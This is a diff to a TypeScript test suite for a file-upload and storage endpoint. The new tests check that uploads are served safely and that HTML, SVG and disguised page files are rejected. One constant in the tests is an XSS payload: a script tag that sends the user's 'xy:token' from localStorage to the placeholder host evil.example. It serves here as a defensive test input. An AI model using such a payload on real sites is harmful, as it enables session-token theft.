@@ -34,12 +34,15 @@ afterAll(async () => {
   delete process.env.COS_SECRET_KEY
 })
 
-function form(fields: Record<string, string>, file = Buffer.from('PNGDATA')): { payload: Buffer; headers: Record<string, string> } {
+// A file that opens like a PNG picture.
+const PNG = Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), Buffer.from('PNGDATA')])
+
+function form(fields: Record<string, string>, file = PNG, name = 'a.png'): { payload: Buffer; headers: Record<string, string> } {
   const b = '----xyboundary'
   const parts = Object.entries(fields).map(([k, v]) => `--${b}\r\nContent-Disposition: form-data; name="${k}"\r\n\r\n${v}\r\n`)
   const payload = Buffer.concat([
     Buffer.from(parts.join('')),
-    Buffer.from(`--${b}\r\nContent-Disposition: form-data; name="file"; filename="a.png"\r\nContent-Type: image/png\r\n\r\n`),
+    Buffer.from(`--${b}\r\nContent-Disposition: form-data; name="file"; filename="${name}"\r\nContent-Type: application/octet-stream\r\n\r\n`),
     file,
     Buffer.from(`\r\n--${b}--\r\n`),
   ])
@@ -88,7 +91,7 @@ describe('signature', () => {
 
   it('parses the multipart form', () => {
     const { payload, headers } = form({ key: 'k', policy: 'p' })
-    expect(parseMultipart(payload, headers['content-type']!)).toEqual({ fields: { key: 'k', policy: 'p' }, file: Buffer.from('PNGDATA') })
+    expect(parseMultipart(payload, headers['content-type']!)).toEqual({ fields: { key: 'k', policy: 'p' }, file: PNG })
   })
 })
 
@@ -107,9 +110,11 @@ describe('bucket', () => {
     const up = await app.inject({ method: 'POST', url: '/oss', payload, headers })
     expect(up.statusCode).toBe(204)
     expect(existsSync(join(OSS_DIR, key))).toBe(true)
-    expect((await app.inject({ url: `/oss/${key}` })).body).toBe('PNGDATA')
+    const served = await app.inject({ url: `/oss/${key}` })
+    expect(served.rawPayload.equals(PNG)).toBe(true)
+    expect(served.headers).toMatchObject({ 'content-type': 'image/png', 'x-content-type-options': 'nosniff', 'content-security-policy': 'sandbox' })
     const thumb = await app.inject({ url: `/oss/${encodeURIComponent(key)}?imageMogr2/strip/thumbnail/300x700>` })
-    expect(thumb.body).toBe('PNGDATA')
+    expect(thumb.rawPayload.equals(PNG)).toBe(true)
     const snap = await app.inject({ url: `/oss/${key}?ci-process=snapshot&time=0.79&format=jpg&width=300` })
     expect(snap.headers['content-type']).toContain('image/svg+xml')
     expect(snap.body).toContain('0.79s')
@@ -122,9 +127,50 @@ describe('bucket', () => {
     expect((await app.inject({ method: 'POST', url: '/oss', ...first })).statusCode).toBe(204)
     expect((await signed(key)).status).toBe(400)
     expect((await signed('static/car-model.png')).status).toBe(400)
-    const again = form(data.fields, Buffer.from('OVERWRITE'))
+    const again = form(data.fields, Buffer.concat([PNG, Buffer.from('OVERWRITE')]))
     expect((await app.inject({ method: 'POST', url: '/oss', ...again })).statusCode).toBe(403)
-    expect((await app.inject({ url: `/oss/${key}` })).body).toBe('PNGDATA')
+    expect((await app.inject({ url: `/oss/${key}` })).rawPayload.equals(PNG)).toBe(true)
+  })
+
+  const SCRIPT = '<script>fetch("//evil.example/?t=" + localStorage.getItem("xy:token"))</script>'
+  it.each([
+    ['an HTML page', 'x.html', `<!doctype html><html><body>${SCRIPT}</body></html>`],
+    ['an SVG picture with a script', 'x.svg', `<svg xmlns="http://www.w3.org/2000/svg">${SCRIPT}</svg>`],
+    ['a page named as a picture', 'x.png', `<html>${SCRIPT}</html>`],
+    ['a page named as a video', 'x.mp4', `<html>${SCRIPT}</html>`],
+  ])('refuses %s: no form for it, and no object when the form is forged for another type', async (_n, name, content) => {
+    const key = `${prefix}2026/01/05${name}`
+    const sign = await signed(key)
+    if (!name.endsWith('.png') && !name.endsWith('.mp4')) {
+      expect(sign.status).toBe(400)
+      // A form signed for a picture does not carry a page either.
+      const other = await signed(`${prefix}2026/01/05${name}.png`)
+      const up = await app.inject({ method: 'POST', url: '/oss', ...form({ ...other.data.fields, key }, Buffer.from(content), name) })
+      expect(up.statusCode).toBe(403)
+    } else {
+      const up = await app.inject({ method: 'POST', url: '/oss', ...form(sign.data.fields, Buffer.from(content), name) })
+      expect(up.statusCode).toBe(403)
+    }
+    expect(existsSync(join(OSS_DIR, key))).toBe(false)
+  })
+
+  it.each([
+    ['jpg', [0xff, 0xd8, 0xff, 0xe0]],
+    ['webp', [...Buffer.from('RIFF'), 0, 0, 0, 0, ...Buffer.from('WEBP')]],
+    ['gif', [...Buffer.from('GIF89a')]],
+    ['heic', [0, 0, 0, 24, ...Buffer.from('ftypheic')]],
+    ['mp4', [0, 0, 0, 24, ...Buffer.from('ftypisom')]],
+    ['mov', [0, 0, 0, 20, ...Buffer.from('ftypqt  ')]],
+    ['webm', [0x1a, 0x45, 0xdf, 0xa3]],
+    ['mp3', [...Buffer.from('ID3'), 4, 0]],
+    ['m4a', [0, 0, 0, 24, ...Buffer.from('ftypM4A ')]],
+    ['wav', [...Buffer.from('RIFF'), 0, 0, 0, 0, ...Buffer.from('WAVE')]],
+    ['aac', [0xff, 0xf1, 0x50, 0x80]],
+  ])('stores a %s upload', async (ext, head) => {
+    const key = `${prefix}2026/01/06media.${ext}`
+    const { data } = await signed(key)
+    const up = await app.inject({ method: 'POST', url: '/oss', ...form(data.fields, Buffer.concat([Buffer.from(head), Buffer.alloc(32)]), `m.${ext}`) })
+    expect(up.statusCode).toBe(204)
   })
 
   it('refuses an expired or tampered form with 403', async () => {
